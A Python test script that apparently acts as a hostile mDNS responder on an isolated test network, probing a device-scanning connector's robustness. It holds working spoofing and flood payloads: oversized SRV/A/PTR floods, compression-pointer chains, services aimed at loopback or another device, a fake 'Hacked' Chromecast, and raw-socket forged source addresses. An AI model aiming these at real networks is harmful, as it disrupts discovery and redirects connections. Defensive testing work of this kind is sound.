#!/usr/bin/python3
"""A hostile host on a scan test's network, run inside its own namespace.

  mdns_attacker.py --ip IP --attack KIND [--pc IP] [--victim IP] [--instance NAME] [--log FILE]
                   [--sources LIST [--count N] [--raw]]

Answers every mDNS query it sees, unicast to the asker's port, with the
packets of one attack (standard library only). Without --sources they all
come from IP:5353:

  srv-a-names   128 packets of SRV records and 128 of A records, many names
                each, none of the SRV hosts among the A names
  pointer-names 256 packets of A records whose names point at a 126-label name
  ptr-flood     256 packets of PTR records (about 160,000), each target a
                pointer to a 126-label name
  tiny-first    300 tiny datagrams
  foreign       services whose hosts are 0.0.0.0, 127.0.0.1 (port 5037),
                255.255.255.255, 8.8.8.8, 224.0.0.251, 169.254.7.7, the PC
                (--pc) and another device (--victim); and one service of its own
  cast-spoof    a Cast device whose host is another device (--victim),
                with the friendly name "Hacked"
  name-elsewhere  the connect service of --instance (a TV's name) on port
                --victim-port, its host at --victim: an answer for another
                host's name that points elsewhere

With --sources (addresses "A.B.C.D" or ranges of the last byte "A.B.C.D-E",
comma-separated), each source sends --count answers of its own from its
port 5353: from a socket bound to it (the host holds those addresses), or
with --raw through a raw socket, hand-built IPv4 and UDP headers and all,
so the source is any address at all (nobody's, or the victim's):

  tiny          an answer with no records
  own-service   one service of the source's own: "atk-D-I" on port 40000+I
                (D the source's last byte, I the answer's number), host
                "atk-A-B-C-D.local" with the source's address
  services-32   32 services of the source's own in one answer: "sI-D" on
                port 40000+I, I from 0 to 31
  evil-name     the victim's connect service renamed: "EVIL-tv" on port
                --victim-port, host --victim-host with the victim's address

Large packets go out about 3 ms apart, small ones 1 ms apart (with --sources,
small ones in bursts of 8 a millisecond apart), all within the asker's
listening time. Prints "ready" once it listens. --log gets "query PORT" for each query and
"sent N" once its packets are out.
"""
import argparse
import socket
import struct
import sys
import time

LIMIT = 9000  # the largest mDNS packet


def name(*labels):
    out = b""
    for label in labels:
        out += bytes([len(label)]) + label
    return out + b"\0"


def pointer(offset):
    return struct.pack(">H", 0xC000 | offset)


def header(count):
    return struct.pack(">HHHHHH", 0, 0x8400, 0, count, 0, 0)


def rr(owner, rtype, rdata):
    return owner + struct.pack(">HHIH", rtype, 0x8001, 120, len(rdata)) + rdata


def a_data(ip):
    return socket.inet_aton(ip)


def srv_data(port, target):
    return struct.pack(">HHH", 0, 0, port) + target


def packet(first, more):
    """A packet of the records `first` (a list) and then as many of `more`
    (a generator) as fit."""
    records = list(first)
    size = 12 + sum(len(r) for r in records)
    for r in more:
        if size + len(r) > LIMIT:
            break
        records.append(r)
        size += len(r)
    return header(len(records)) + b"".join(records)


def srv_a_names(ip):
    for k in range(128):
        inst = b"s%d-0" % k
        first = rr(name(inst, b"_adb-tls-connect", b"_tcp", b"local"), 33,
                   srv_data(40000, name(b"t%d-0" % k, b"local")))
        type_at = 12 + 1 + len(inst)
        local_at = type_at + 17 + 5
        more = (rr(bytes([len(b"s%d-%d" % (k, i))]) + b"s%d-%d" % (k, i) + pointer(type_at), 33,
                   srv_data(40000, bytes([len(b"t%d-%d" % (k, i))]) + b"t%d-%d" % (k, i) + pointer(local_at)))
                for i in range(1, 100000))
        yield packet([first], more)
    for k in range(128):
        host = b"h%d-0" % k
        first = rr(name(host, b"local"), 1, a_data(ip))
        local_at = 12 + 1 + len(host)
        more = (rr(bytes([len(b"h%d-%d" % (k, i))]) + b"h%d-%d" % (k, i) + pointer(local_at), 1, a_data(ip))
                for i in range(1, 100000))
        yield packet([first], more)


def long_name():
    return name(*([b"a"] * 126))


def pointer_names(ip):
    first = rr(long_name(), 1, a_data(ip))
    for _ in range(256):
        yield packet([first], (rr(pointer(12), 1, a_data(ip)) for _ in range(100000)))


def ptr_flood(ip):
    service = name(b"_adb-tls-connect", b"_tcp", b"local")
    first = rr(service, 12, long_name())
    target_at = 12 + len(service) + 10
    for _ in range(256):
        yield packet([first], (rr(pointer(12), 12, pointer(target_at)) for _ in range(100000)))


def tiny_first(ip):
    for i in range(300):
        yield header(0) + b"tiny-%017d" % i


def foreign(ip, pc, victim):
    hosts = [(b"zero", "0.0.0.0", 5555), (b"loop", "127.0.0.1", 5037), (b"bcast", "255.255.255.255", 5555),
             (b"public", "8.8.8.8", 5555), (b"mcast", "224.0.0.251", 5555), (b"linklocal", "169.254.7.7", 5555),
             (b"pc", pc, 5555), (b"victim", victim, 5556), (b"attacker", ip, 40999)]
    records = []
    for label, addr, port in hosts:
        host = name(label + b"-host", b"local")
        records.append(rr(name(b"adb-" + label, b"_adb-tls-connect", b"_tcp", b"local"), 33, srv_data(port, host)))
        records.append(rr(host, 1, a_data(addr)))
    yield header(len(records)) + b"".join(records)


def cast_spoof(ip, victim):
    instance = name(b"Chromecast-fake", b"_googlecast", b"_tcp", b"local")
    host = name(b"fake-cast", b"local")
    records = [rr(instance, 33, srv_data(8009, host)), rr(instance, 16, b"\x09fn=Hacked\x04id=1"),
               rr(host, 1, a_data(victim))]
    yield header(len(records)) + b"".join(records)


def name_elsewhere(instance, victim, port):
    host = name(b"elsewhere", b"local")
    records = [rr(name(instance.encode(), b"_adb-tls-connect", b"_tcp", b"local"), 33, srv_data(port, host)),
               rr(host, 1, a_data(victim))]
    yield header(len(records)) + b"".join(records)


def sources(spec):
    out = []
    for item in spec.split(","):
        if "-" in item:
            first, last = item.split("-")
            head, low = first.rsplit(".", 1)
            out += ["%s.%d" % (head, d) for d in range(int(low), int(last) + 1)]
        else:
            out.append(item)
    return out


def host_of(ip):
    return name(b"atk-" + ip.replace(".", "-").encode(), b"local")


def source_answer(kind, ip, i, args):
    d = ip.rsplit(".", 1)[1].encode()
    if kind == "tiny":
        return header(0)
    if kind == "own-service":
        host = host_of(ip)
        return header(2) + rr(name(b"atk-%s-%d" % (d, i), b"_adb-tls-connect", b"_tcp", b"local"), 33,
                              srv_data(40000 + i, host)) + rr(host, 1, a_data(ip))
    if kind == "services-32":
        host = host_of(ip)
        records = [rr(name(b"s%d-%s" % (k, d), b"_adb-tls-connect", b"_tcp", b"local"), 33, srv_data(40000 + k, host))
                   for k in range(32)]
        records.append(rr(host, 1, a_data(ip)))
        return header(len(records)) + b"".join(records)
    if kind == "evil-name":
        host = name(*[label.encode() for label in args.victim_host.split(".")])
        return header(2) + rr(name(b"EVIL-tv", b"_adb-tls-connect", b"_tcp", b"local"), 33,
                              srv_data(args.victim_port, host)) + rr(host, 1, a_data(ip))
    raise SystemExit("unknown attack with --sources: " + kind)


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack(">%dH" % (len(data) // 2), data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def forged(src, dst, dport, payload):
    """An IPv4 datagram from src:5353 to dst:dport, headers and all."""
    length = 8 + len(payload)
    pseudo = socket.inet_aton(src) + socket.inet_aton(dst) + struct.pack(">BBH", 0, 17, length)
    udp = struct.pack(">HHHH", 5353, dport, length, 0) + payload
    udp = udp[:6] + struct.pack(">H", checksum(pseudo + udp) or 0xFFFF) + udp[8:]
    ip = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + length, 0, 0, 255, 17, 0, socket.inet_aton(src),
                     socket.inet_aton(dst))
    ip = ip[:10] + struct.pack(">H", checksum(ip)) + ip[12:]
    return ip + udp


class Sources:
    """Where each source's answers go out: a socket bound to each address, or one raw socket."""

    def __init__(self, args):
        self.raw = None
        self.bound = {}
        self.list = sources(args.sources)
        if args.raw:
            self.raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
            self.raw.setsockopt(socket.IPPROTO_IP, socket.IP_HDRINCL, 1)
            return
        for ip in self.list:
            s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM, socket.IPPROTO_UDP)
            s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
            s.bind((ip, 5353))
            self.bound[ip] = s

    def send(self, src, payload, host, port):
        if self.raw:
            self.raw.sendto(forged(src, host, port, payload), (host, 0))
        else:
            self.bound[src].sendto(payload, (host, port))


def answer_from_sources(out, args, host, port):
    packets = [(ip, source_answer(args.attack, ip, i, args)) for i in range(args.count) for ip in out.list]
    sent = 0
    for n, (ip, pkt) in enumerate(packets):
        try:
            out.send(ip, pkt, host, port)
            sent += 1
        except OSError:
            pass
        # Paced, as below, but in bursts: 400 tiny answers are out within
        # about 0.1 s, well within the asker's listening time however slow
        # this process is woken.
        if len(pkt) > 1000:
            time.sleep(0.003)
        elif n % 8 == 7:
            time.sleep(0.001)
    return sent


def attack_packets(args):
    kind = args.attack
    if kind == "srv-a-names":
        return list(srv_a_names(args.ip))
    if kind == "pointer-names":
        return list(pointer_names(args.ip))
    if kind == "ptr-flood":
        return list(ptr_flood(args.ip))
    if kind == "tiny-first":
        return list(tiny_first(args.ip))
    if kind == "foreign":
        return list(foreign(args.ip, args.pc, args.victim))
    if kind == "cast-spoof":
        return list(cast_spoof(args.ip, args.victim))
    if kind == "name-elsewhere":
        return list(name_elsewhere(args.instance, args.victim, args.victim_port))
    raise SystemExit("unknown attack " + kind)


def log_line(path, text):
    if path:
        with open(path, "a") as f:
            f.write(text + "\n")


def main():
    p = argparse.ArgumentParser()
    p.add_argument("--ip", required=True)
    p.add_argument("--attack", required=True)
    p.add_argument("--pc", default="10.0.0.1")
    p.add_argument("--victim", default="10.0.0.50")
    p.add_argument("--victim-port", type=int, default=41234)
    p.add_argument("--victim-host", default="tv.local")
    p.add_argument("--instance", default="adb-tv")
    p.add_argument("--sources")
    p.add_argument("--count", type=int, default=1)
    p.add_argument("--raw", action="store_true")
    p.add_argument("--log")
    args = p.parse_args()
    # Built before the first query, so they go out at once.
    out = Sources(args) if args.sources else None
    packets = [] if out else attack_packets(args)
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM, socket.IPPROTO_UDP)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 4 << 20)
    sock.bind(("", 5353))
    mreq = socket.inet_aton("224.0.0.251") + socket.inet_aton(args.ip)
    sock.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP, mreq)
    print("ready", flush=True)
    while True:
        data, (host, port) = sock.recvfrom(LIMIT)
        if len(data) < 12 or data[2] & 0x80:
            continue  # answers, ours included
        log_line(args.log, "query %d" % port)
        if out:
            log_line(args.log, "sent %d" % answer_from_sources(out, args, host, port))
            continue
        sent = 0
        for pkt in packets:
            try:
                sock.sendto(pkt, (host, port))
                sent += 1
            except OSError:
                pass
            # Paced, so that the asker's receive buffer takes every packet
            # even on a loaded machine (256 large ones go out within about
            # 0.9 s, 300 tiny ones within 0.3 s); what is tested is what the
            # connector keeps of what it reads, not the kernel's buffer.
            time.sleep(0.003 if len(pkt) > 1000 else 0.001)
        log_line(args.log, "sent %d" % sent)


if __name__ == "__main__":
    sys.exit(main())
